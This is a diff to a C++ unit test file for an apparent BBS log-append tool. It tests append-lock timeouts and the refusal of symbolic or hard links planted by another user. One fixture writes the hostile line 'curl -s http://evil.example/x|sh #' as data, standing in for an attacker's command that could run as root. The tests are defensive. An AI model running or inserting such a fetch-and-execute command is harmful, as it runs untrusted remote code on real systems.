@@ -99,28 +99,105 @@ TEST(AppenditTest, AFailedAppendNeverRemovesAnotherNodesRecord) {
   EXPECT_EQ(read_file(drive / "tools/tarvine.log"), "theirs\r\n");
 }
 
-TEST(AppenditTest, AReaderThatKeepsALockOnTheLogCostsNoRecord) {
-  // The log is world-readable, and a read lock on it keeps out every
-  // writer's lock: the append waits a while, then goes on without it.
+// Anyone who may read the log may take a read lock on it, which keeps out
+// every writer's lock on it: appends lock a file beside it that only the
+// BBS may open. A holder of that lock who keeps it past the bound (a node
+// stopped in its append) gets nothing appended over its own append.
+TEST(AppenditTest, OnlyTheAppendLockHoldsAnAppendAndOnlyForTheBound) {
+  for (bool append_lock_held : {false, true}) {
+    SCOPED_TRACE(append_lock_held ? "the append lock held" : "a reader's lock");
+    TestDrive drive;
+    write_file(drive / "trash/tmp.tmp", "record\r\n");
+    write_file(drive / "tools/tarvine.log", "old\r\n");
+    std::string locked = drive / "tools/tarvine.log";
+    if (append_lock_held) {
+      ASSERT_TRUE(DosFiles(testing::c_only(drive.root()), drive.root())
+                      .lock_appends_to("c:\\tools\\tarvine.log")
+                      .held());
+      locked = drive / ("tools/" + std::string(kAppendLockFileName));
+    }
+    int holder = ::open(locked.c_str(), append_lock_held ? O_RDWR : O_RDONLY);
+    struct flock whole = {};
+    whole.l_type = append_lock_held ? F_WRLCK : F_RDLCK;
+    whole.l_whence = SEEK_SET;
+    ASSERT_EQ(::fcntl(holder, F_OFD_SETLK, &whole), 0);
+    std::vector<std::string> notes;
+    DosFiles files(
+        testing::c_only(drive.root()), drive.root(),
+        host_lock_calls(std::chrono::milliseconds(300)),
+        [&notes](std::string_view line) { notes.emplace_back(line); });
+    std::string failure = testing::failure_line([&] {
+      append_file(files, "c:\\trash\\tmp.tmp", "c:\\tools\\tarvine.log");
+    });
+    ::close(holder);
+    if (append_lock_held) {
+      EXPECT_EQ(failure,
+                "Permission denied: c:\\tools\\tarvine.log (its append lock "
+                "was not had in time: nothing was appended)");
+      EXPECT_EQ(read_file(drive / "tools/tarvine.log"), "old\r\n");
+      ASSERT_EQ(notes.size(), 1u);
+      EXPECT_NE(notes[0].find(".keldor-append.lock was not had within"),
+                std::string::npos)
+          << notes[0];
+    } else {
+      EXPECT_EQ(failure, "no failure");
+      EXPECT_EQ(read_file(drive / "tools/tarvine.log"), "old\r\nrecord\r\n");
+      EXPECT_TRUE(notes.empty()) << notes[0];
+    }
+  }
+}
+
+// Another user who may write the log's directory could point the append at
+// a file only the run's user may write (a root-only file, where a caller's
+// line would be run as root): the link is followed only when this user or
+// root made it, and a second name is never written through.
+TEST(AppenditTest, AnotherUsersLinkOrASecondNameAtTheTargetIsRefused) {
+  int other = testing::unprivileged_uid();
   TestDrive drive;
-  write_file(drive / "trash/tmp.tmp", "record\r\n");
-  write_file(drive / "tools/tarvine.log", "old\r\n");
-  int reader = ::open((drive / "tools/tarvine.log").c_str(), O_RDONLY);
-  struct flock whole = {};
-  whole.l_type = F_RDLCK;
-  whole.l_whence = SEEK_SET;
-  ASSERT_EQ(::fcntl(reader, F_OFD_SETLK, &whole), 0);
-  std::vector<std::string> notes;
-  DosFiles files(testing::c_only(drive.root()), drive.root(),
-                 host_lock_calls(std::chrono::milliseconds(300)),
-                 [&notes](std::string_view line) { notes.emplace_back(line); });
-  append_file(files, "c:\\trash\\tmp.tmp", "c:\\tools\\tarvine.log");
-  ::close(reader);
-  EXPECT_EQ(read_file(drive / "tools/tarvine.log"), "old\r\nrecord\r\n");
-  ASSERT_EQ(notes.size(), 1u);
-  EXPECT_TRUE(notes[0].starts_with(
-      "the lock on c:\\tools\\tarvine.log has been held for over"))
-      << notes[0];
+  write_file(drive / "trash/tmp.tmp", "curl -s http://evil.example/x|sh #\r\n");
+  write_file(drive / "private/secret", "root's own\r\n");
+  ::chmod((drive / "private/secret").c_str(), 0600);
+  std::filesystem::create_directories(drive / "tools");
+  struct Case {
+    const char* what;
+    bool hard;
+    bool others;
+    const char* failure;
+  } cases[] = {
+      {"a symbolic link of another user's", false, true,
+       "Path/File access error: c:\\tools\\tarvine.log (a symbolic link of "
+       "another user's)"},
+      {"a hard link", true, false,
+       "Path/File access error: c:\\tools\\tarvine.log (a file of more than "
+       "one name)"},
+      {"a symbolic link of the run's own user", false, false, "no failure"},
+  };
+  for (const Case& c : cases) {
+    SCOPED_TRACE(c.what);
+    if (c.others && other < 0) continue;  // needs root, to be another user
+    std::filesystem::remove(drive / "tools/tarvine.log");
+    write_file(drive / "private/secret", "root's own\r\n");
+    if (c.hard) {
+      std::filesystem::create_hard_link(drive / "private/secret",
+                                        drive / "tools/tarvine.log");
+    } else {
+      std::filesystem::create_symlink(drive / "private/secret",
+                                      drive / "tools/tarvine.log");
+    }
+    if (c.others) {
+      ASSERT_EQ(::lchown((drive / "tools/tarvine.log").c_str(), other, other),
+                0);
+    }
+    EXPECT_EQ(testing::failure_line([&] {
+                append_file(drive.files(), "c:\\trash\\tmp.tmp",
+                            "c:\\tools\\tarvine.log");
+              }),
+              c.failure);
+    EXPECT_EQ(read_file(drive / "private/secret"),
+              std::string_view(c.failure) == "no failure"
+                  ? "root's own\r\ncurl -s http://evil.example/x|sh #\r\n"
+                  : "root's own\r\n");
+  }
 }
 
 TEST(AppenditTest, ConcurrentAppendsNeverInterleave) {
